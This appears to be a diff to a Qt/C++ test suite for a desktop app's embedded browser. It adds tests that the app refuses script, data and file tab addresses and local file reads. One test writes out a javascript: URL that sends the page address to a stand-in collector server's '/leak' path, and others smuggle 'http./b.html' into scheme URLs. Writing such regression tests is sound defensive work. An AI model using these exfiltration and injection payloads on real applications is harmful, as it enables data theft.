@@ -8,7 +8,9 @@
 #include "TestMain.h"
 #include "XDisplayTools.h"
 #include "browser/BrowserConfig.h"
+#include "browser/CefSetting.h"
 #include "config/Configurations.h"
+#include "config/MouseSetting.h"
 #include "device/DeviceContext.h"
 #include "device/DeviceHardwareInfo.h"
 #include "device/IDeviceFactory.h"
@@ -18,6 +20,8 @@
 #include "form/panel/WindowTitlePanel.h"
 #include "form/webview/WebWindow.h"
 #include "form/webview/WebviewPool.h"
+#include "logic/businessLogic/cefProxy/BridgeOriginPolicy.h"
+#include "logic/businessLogic/cefProxy/CefProxy.h"
 #include "logic/businessLogic/monitor/HidMonitor.h"
 #include "qui/ExTabBar.h"
 #include "qui/ZTabBar.h"
@@ -28,9 +32,11 @@
 #include <QAction>
 #include <QDir>
 #include <QFile>
+#include <QJsonDocument>
 #include <QMenu>
 #include <QMutexLocker>
 #include <QPushButton>
+#include <QScopeGuard>
 #include <QScreen>
 #include <QSignalSpy>
 #include <QToolButton>
@@ -64,6 +70,31 @@ bool waitLoaded(QWebEngineView *view)
     return loaded.wait(30000);
 }
 
+QVariant evaluate(QWebEngineView *view, const QString &script)
+{
+    QVariant result;
+    bool done = false;
+    view->page()->runJavaScript(script, [&](const QVariant &value) {
+        result = value;
+        done = true;
+    });
+    if (!QTest::qWaitFor([&done] { return done; }, 30000))
+        return QStringLiteral("(no answer)");
+    return result;
+}
+
+// A page that asks the bridge: ask(request) keeps the answer's text in window.answer.
+const QByteArray askingPage = R"(<html><head><title>asking</title><script>
+window.answer = null;
+window.ask = function (request) {
+  CallBridge.cefQuery({ request: request,
+    onSuccess: function (response) { window.answer = response; },
+    onFailure: function (code, message) { window.answer = message; } });
+};
+</script></head><body></body></html>)";
+
+const QString trustedHost = QStringLiteral("trusted.kelvarin.example");
+
 } // namespace
 
 // The main window's menu, its web windows, its buttons and the page navigation.
@@ -73,6 +104,8 @@ class TestMainWindowNavigation : public QObject
 
     LocalPagesBrowser m_browser;
     FakeHttpServer m_server;
+    FakeHttpServer m_trusted;
+    FakeHttpServer m_collector;
 
     QString resolved(const QString &address) { return WebMainWindow::resolveTabUrl(nullptr, address); }
 
@@ -88,7 +121,17 @@ class TestMainWindowNavigation : public QObject
 private slots:
     void initTestCase()
     {
+        // The trusted host reaches the local https server; its certificate names 127.0.0.1.
+        qputenv("QTWEBENGINE_CHROMIUM_FLAGS",
+                qgetenv("QTWEBENGINE_CHROMIUM_FLAGS") +
+                    " --ignore-certificate-errors \"--host-resolver-rules=MAP *.example 127.0.0.1\"");
         Configurations::get()->appConfig = Configurations::defaults();
+        Configurations::get()->appConfig.bridgeTrustedHosts = trustedHost;
+        CefProxy::instance()->setOriginPolicy(BridgeOriginPolicy::fromConfigurations());
+        QVERIFY(m_trusted.listenTls());
+        m_trusted.setDefaultReply("/ask",
+                                  FakeHttpReply::text(askingPage).withHeader("Content-Type", "text/html"));
+        QVERIFY(m_collector.isListening());
         QVERIFY(m_browser.start("<html><body><textarea id=\"aiInput\"></textarea></body></html>"));
         for (const char *path : {"/chat", "/other"})
             m_server.setDefaultReply(path, FakeHttpReply::text("<html><body>chat</body></html>")
@@ -126,6 +169,121 @@ private slots:
         QFETCH(bool, external);
         QCOMPARE(WebMainWindow::mayNavigate(address), navigable);
         QCOMPARE(WebMainWindow::mayOpenExternally(address), external);
+    }
+
+    // A tab address reaches a page view only when views may show it, and a spare view of the
+    // pool is handed out again only for its own page.
+    void poolReusesOnlyTheSamePage_data()
+    {
+        QTest::addColumn<QString>("address"); // unresolved, as a tab record holds it
+        QTest::addColumn<bool>("viewGiven");
+        QTest::addColumn<bool>("reused");
+        QTest::newRow("same page") << "./b.html" << true << true;
+        QTest::newRow("javascript") << "javascript:document.title='run'//http./b.html" << false << false;
+        QTest::newRow("data") << "data:text/html,<b>http./b.html</b>" << false << false;
+        QTest::newRow("blob") << "blob:http://a.example/./b.html" << false << false;
+        QTest::newRow("file outside the roots") << "file:///tmp/http./b.html" << false << false;
+        QTest::newRow("xhttpx is a page name") << "xhttpx./b.html" << true << false;
+        QTest::newRow("http without host") << "http:///./b.html" << false << false;
+    }
+    void poolReusesOnlyTheSamePage()
+    {
+        QFETCH(QString, address);
+        QFETCH(bool, viewGiven);
+        QFETCH(bool, reused);
+        WebviewPool *pool = WebviewPool::instance();
+        pool->setMaxSize(2);
+        CefSetting setting;
+        WebviewWidget *spare =
+            pool->acquire(resolved(QStringLiteral("./b.html")), &setting,
+                          deviceTab(QStringLiteral("b"), QStringLiteral("./b.html")), nullptr);
+        QVERIFY(spare);
+        QVERIFY(waitLoaded(spare));
+        const QUrl shown = spare->url();
+        pool->release(spare);
+
+        WebviewWidget *view =
+            pool->acquire(resolved(address), &setting, deviceTab(QStringLiteral("new"), address), nullptr);
+        QCOMPARE(view != nullptr, viewGiven);
+        QCOMPARE(view == spare, reused);
+        if (view)
+            QVERIFY(WebMainWindow::mayNavigate(CefViewWidget::urlOf(resolved(address)).toString()));
+        if (!reused) {
+            QCOMPARE(pool->idleCount(), 1);
+            QCOMPARE(spare->url(), shown);
+            QCOMPARE(evaluate(spare, QStringLiteral("document.title")).toString(), QString());
+        }
+    }
+
+    // A trusted page's tab list with a script address is refused: nothing stored, no tab
+    // rebuilt, and the script runs in no local page.
+    void scriptTabOfATrustedPageIsRefused()
+    {
+        TestWindow window;
+        AppHelper::getInstance()->setMainWindowObject(&window);
+        MouseSetting setting;
+        const QString trustedPage =
+            QStringLiteral("https://%1:%2/ask").arg(trustedHost).arg(m_trusted.port());
+        DeviceContext *device = showDevice(
+            window,
+            {deviceTab(QStringLiteral("device"), QStringLiteral("./a.html"), QStringLiteral("device")),
+             deviceTab(QStringLiteral("b"), QStringLiteral("./b.html")),
+             deviceTab(QStringLiteral("trusted"), trustedPage)});
+        device->setting = &setting;
+        const auto restore = qScopeGuard([device] {
+            device->setting = nullptr;
+            AppHelper::getInstance()->setMainWindowObject(nullptr);
+        });
+        ZTabWidget *tabs = window.webTabWidget();
+        QCOMPARE(tabs->count(), 3);
+        WebviewWidget *page = window.webviewAt(2);
+        QTRY_COMPARE_WITH_TIMEOUT(page->title(), QStringLiteral("asking"), 30000);
+
+        const QString script = QStringLiteral("javascript:new Image().src='%1/leak?'+encodeURIComponent("
+                                              "document.location.href)//http./b.html")
+                                   .arg(m_collector.baseUrl());
+        const QByteArray list =
+            QJsonDocument::fromVariant(
+                QVariantList{QVariantMap{{"tabName", "s"}, {"tabId", "x"}, {"url", script}},
+                             QVariantMap{{"tabName", "b"}, {"tabId", "x"}, {"url", "./b.html"}}})
+                .toJson(QJsonDocument::Compact);
+        evaluate(page, QStringLiteral("ask('operation/setAiPageList?list=' + encodeURIComponent('%1')); true")
+                           .arg(QString::fromLatin1(list.toBase64())));
+        QString answer;
+        QTRY_VERIFY_WITH_TIMEOUT(
+            !(answer = evaluate(page, QStringLiteral("window.answer")).toString()).isEmpty(), 30000);
+        QCOMPARE(QJsonDocument::fromJson(answer.toUtf8()).object().value(QStringLiteral("code")).toInt(), 1);
+        QCOMPARE(setting.mTab_info, QString());
+        QCoreApplication::processEvents();
+        window.runSteps();
+        QCOMPARE(tabs->count(), 3);
+        // Every page still answers: a load the script started would have been seen by now.
+        for (int i = 0; i < tabs->count(); ++i)
+            QVERIFY(evaluate(window.webviewAt(i), QStringLiteral("true")).toBool());
+        QCOMPARE(m_collector.requestCount(), 0);
+    }
+
+    // A page of the data folder reads no other local file.
+    void localPageReadsNoFile()
+    {
+        TestWindow window;
+        showDevice(window, {deviceTab(QStringLiteral("device"), QStringLiteral("./a.html"),
+                                      QStringLiteral("device"))});
+        WebviewWidget *page = window.webviewAt(0);
+        QTRY_VERIFY_WITH_TIMEOUT(page->m_pageLoaded, 30000);
+        const QString secret = AppHelper::GetAppDataPath() + QStringLiteral("/secret.txt");
+        QFile file(secret);
+        QVERIFY(file.open(QIODevice::WriteOnly));
+        file.write("secret");
+        file.close();
+        const QString read = QStringLiteral(
+            "(function () { try { var x = new XMLHttpRequest(); x.open('GET', '%1', false); x.send();"
+            " return x.responseText; } catch (e) { return 'refused'; } })()");
+        for (const QString &target :
+             {QUrl::fromLocalFile(secret).toString(), resolved(QStringLiteral("./b.html"))})
+            QVERIFY2(evaluate(page, read.arg(target)).toString() == QLatin1String("refused"),
+                     qPrintable(target));
+        QFile::remove(secret);
     }
 
     void mainMenu()
@@ -283,6 +441,12 @@ private slots:
         window.pageNavigation(m_server.baseUrl() + QStringLiteral("/chat"));
         QCOMPARE(tabs->currentIndex(), 2);
         QTRY_COMPARE(window.webviewAt(2)->url().toString(), chat);
+        // An address without a host matches no tab.
+        for (const QString &address : {QString(), resolved(QStringLiteral("./b.html"))}) {
+            tabs->setCurrentIndex(4);
+            window.pageNavigation(address);
+            QCOMPARE(tabs->currentIndex(), 4);
+        }
 
         // Two matching tabs: the later stays current; the local tab without a host matches none.
         tabs->setCurrentIndex(0);
